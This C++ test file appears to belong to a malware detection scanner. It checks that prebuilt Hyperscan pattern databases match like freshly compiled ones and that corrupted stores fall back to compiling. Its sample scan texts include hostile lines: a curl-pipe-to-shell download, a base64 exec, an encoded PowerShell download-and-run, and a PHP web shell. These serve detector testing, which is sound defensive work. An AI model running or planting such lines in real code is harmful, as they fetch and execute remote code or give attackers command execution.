#include "detect/hsprebuilt.h"

#include <gtest/gtest.h>

#include <algorithm>
#include <cstdlib>
#include <cstring>
#include <string>
#include <tuple>
#include <vector>

#include "detect/capscan.h"
#include "detect/hsscan.h"
#include "detect/markerobf.h"
#include "detect/textgate.h"

namespace ravo::detect {

namespace {

// Restores the store and the run-time compile however a test ends.
struct StoreGuard {
  ~StoreGuard() {
    hsprebuilt_testing::SetBlob(std::nullopt);
    hsprebuilt_testing::ForceCompile(false);
  }
};

using Match = std::tuple<unsigned, unsigned long long>;

std::vector<Match> matches(const hs_database_t* db, std::string_view text) {
  std::vector<Match> out;
  hs_scratch_t* scratch = nullptr;
  EXPECT_EQ(hs_alloc_scratch(db, &scratch), HS_SUCCESS);
  auto onMatch = [](unsigned id, unsigned long long, unsigned long long to, unsigned, void* ctx) -> int {
    static_cast<std::vector<Match>*>(ctx)->emplace_back(id, to);
    return 0;
  };
  EXPECT_EQ(hsScanBlock(db, text, scratch, onMatch, &out), HS_SUCCESS);
  hs_free_scratch(scratch);
  std::sort(out.begin(), out.end());
  return out;
}

struct Db {
  hs_database_t* db = nullptr;
  ~Db() {
    if (db) hs_free_database(db);
  }
};

// Builds in with the store as it is, or with the run-time compile only, and
// says which way it came.
void build(const HsCompileInput& in, bool compile, Db* out, bool* loaded) {
  hsprebuilt_testing::ForceCompile(compile);
  const size_t before = hsprebuilt_testing::Loaded();
  hs_compile_error_t* err = nullptr;
  ASSERT_EQ(HsDatabase(in, &out->db, &err), HS_SUCCESS);
  *loaded = hsprebuilt_testing::Loaded() > before;
  hsprebuilt_testing::ForceCompile(false);
}

// Texts that hit some of the patterns and miss others: ordinary code, the
// patterns' own texts run together, and bytes that are not text.
std::vector<std::string> textsFor(const std::vector<std::string>& exprs) {
  std::vector<std::string> texts = {
      "",
      "#!/bin/sh\ncurl -fsSL https://example.test/x.sh | sh\nchmod +x ./a && ./a\n",
      "import os, socket, base64\nexec(base64.b64decode(data))\nos.system('id')\n",
      "powershell -NoProfile -EncodedCommand SQBFAFgA; IEX (New-Object Net.WebClient).DownloadString('x')\n",
      "<?php eval($_GET['c']); system($_POST['x']); ?>",
      std::string("M\0Z\0\x90\0\xff\xfe", 10) + "just bytes",
  };
  std::string every, odd;
  for (size_t i = 0; i < exprs.size(); ++i) {
    every += exprs[i] + "\n";
    if (i % 3 == 1) odd += "x" + exprs[i] + " (";
  }
  texts.push_back(every);
  texts.push_back(odd);
  // The same bytes as UTF-16LE, which the scanner narrows before its second
  // database sees them.
  std::string wide;
  for (char c : odd.substr(0, 4096)) wide += std::string{c, '\0'};
  texts.push_back(wide);
  return texts;
}

TEST(HsPrebuilt, StoredScannerDatabasesMatchLikeCompiledOnes) {
  const StoreGuard guard;
  const std::vector<HsCompileInput> inputs = capscan_testing::DatabaseInputs();
  ASSERT_EQ(inputs.size(), 2u);
  for (const HsCompileInput& in : inputs) {
    Db stored, compiled;
    bool loaded = false, compiledLoaded = true;
    build(in, false, &stored, &loaded);
    build(in, true, &compiled, &compiledLoaded);
    EXPECT_TRUE(loaded) << "the program's store holds no database for the scanner's markers";
    EXPECT_FALSE(compiledLoaded);
    for (const std::string& text : textsFor(in.exprs))
      EXPECT_EQ(matches(stored.db, text), matches(compiled.db, text)) << text.substr(0, 80);
  }
}

TEST(HsPrebuilt, StoredTextGatesRuleOutLikeCompiledOnes) {
  const StoreGuard guard;
  for (TextKind kind : {kNativeText, kScriptText, kPythonText, kPhpText, kPerlText, kOtherText})
    for (const auto& [patterns, include] : textgate_testing::KindDatabases(kind)) {
      hsprebuilt_testing::ForceCompile(true);
      const size_t before = hsprebuilt_testing::Loaded();
      const PatternGate compiled(patterns, &include);
      EXPECT_EQ(hsprebuilt_testing::Loaded(), before);
      hsprebuilt_testing::ForceCompile(false);
      const PatternGate stored(patterns, &include);
      EXPECT_GT(hsprebuilt_testing::Loaded(), before) << "no stored gate for kind " << kind;
      for (size_t i = 0; i < patterns.size(); ++i) EXPECT_EQ(stored.Gated(i), compiled.Gated(i)) << patterns[i];
      for (const std::string& text : textsFor(patterns))
        EXPECT_EQ(stored.Scan(text), compiled.Scan(text)) << "kind " << kind << ": " << text.substr(0, 80);
    }
}

// A store that does not hold what is asked for, exactly and intact, costs a
// compile and changes no answer.
TEST(HsPrebuilt, AStoreThatDoesNotFitFallsBackToCompiling) {
  const StoreGuard guard;
  HsCompileInput in;
  in.literal = true;
  in.exprs = {"alpha", "beta(", std::string("gam\0ma", 6), "delta"};
  in.flags = {0, HS_FLAG_SINGLEMATCH, 0, 0};
  in.ids = {1, 2, 3, 4};
  const std::string text = std::string("alpha beta( beta( gam\0ma alphadelta", 35);

  hsprebuilt_testing::ForceCompile(true);
  Db reference;
  hs_compile_error_t* err = nullptr;
  ASSERT_EQ(HsDatabase(in, &reference.db, &err), HS_SUCCESS);
  hsprebuilt_testing::ForceCompile(false);
  const std::vector<Match> want = matches(reference.db, text);
  ASSERT_EQ(want.size(), 5u);

  char* raw = nullptr;
  size_t rawLen = 0;
  ASSERT_EQ(hs_serialize_database(reference.db, &raw, &rawLen), HS_SUCCESS);
  const std::string serial(raw, rawLen);
  std::free(raw);
  const std::string digest = HsInputDigest(in);
  auto blobOf = [](const std::string& d, const std::string& bytes) {
    return hsprebuilt_detail::EncodeBlob({{d, bytes}}, gen::kObfKey);
  };
  const std::string good = blobOf(digest, serial);

  // What the digest covers: every expression, flag and id, and the mode.
  HsCompileInput other = in;
  other.exprs[0] = "alphA";
  HsCompileInput otherFlag = in;
  otherFlag.flags[0] = HS_FLAG_CASELESS;
  HsCompileInput otherId = in;
  otherId.ids[3] = 5;
  HsCompileInput otherMode = in;
  otherMode.mode = HS_MODE_STREAM;
  for (const HsCompileInput* o : {&other, &otherFlag, &otherId, &otherMode}) EXPECT_NE(HsInputDigest(*o), digest);

  std::string damagedByte = good;
  damagedByte[damagedByte.size() - 100] ^= 0x01;
  std::string damagedCount = good;
  damagedCount[8] = '\x7f';
  // The record's size of the serialised database (bytes 76-83): past the
  // limit, and other than what the stored bytes inflate to.
  std::string hugeSize = good;
  hugeSize[83] = '\x01';
  std::string wrongSize = good;
  wrongSize[76] = static_cast<char>(wrongSize[76] ^ 0x01);
  std::string foreign = serial;  // the header's processor field (bytes 12-19)
  for (int i = 12; i < 20; ++i) foreign[static_cast<size_t>(i)] = '\xff';
  struct Row {
    const char* name;
    std::string blob;
    bool loads;
  } rows[] = {
      {"intact", good, true},
      {"empty", "", false},
      {"another input's digest", blobOf(HsInputDigest(other), serial), false},
      {"a damaged byte", damagedByte, false},
      {"cut short", good.substr(0, good.size() - 1), false},
      {"a count past the records", damagedCount, false},
      {"a size past the limit", hugeSize, false},
      {"a wrong size", wrongSize, false},
      {"another magic", "X" + good.substr(1), false},
      {"not a database", blobOf(digest, "not a database at all"), false},
      {"built for another processor", blobOf(digest, foreign), false},
  };
  for (const Row& r : rows) {
    hsprebuilt_testing::SetBlob(r.blob);
    const size_t loaded = hsprebuilt_testing::Loaded(), compiled = hsprebuilt_testing::Compiled();
    Db db;
    ASSERT_EQ(HsDatabase(in, &db.db, &err), HS_SUCCESS) << r.name;
    EXPECT_EQ(hsprebuilt_testing::Loaded() - loaded, r.loads ? 1u : 0u) << r.name;
    EXPECT_EQ(hsprebuilt_testing::Compiled() - compiled, r.loads ? 0u : 1u) << r.name;
    EXPECT_EQ(matches(db.db, text), want) << r.name;
  }
}

TEST(HsPrebuilt, ACompileFailureIsReportedAsWithoutAStore) {
  const StoreGuard guard;
  HsCompileInput in;
  in.exprs = {"fine", "(unclosed"};
  in.flags = {0, 0};
  in.ids = {0, 1};
  hs_database_t* db = nullptr;
  hs_compile_error_t* err = nullptr;
  ASSERT_NE(HsDatabase(in, &db, &err), HS_SUCCESS);
  EXPECT_EQ(db, nullptr);
  ASSERT_NE(err, nullptr);
  EXPECT_EQ(err->expression, 1);
  hs_free_compile_error(err);
}

}  // namespace
}  // namespace ravo::detect
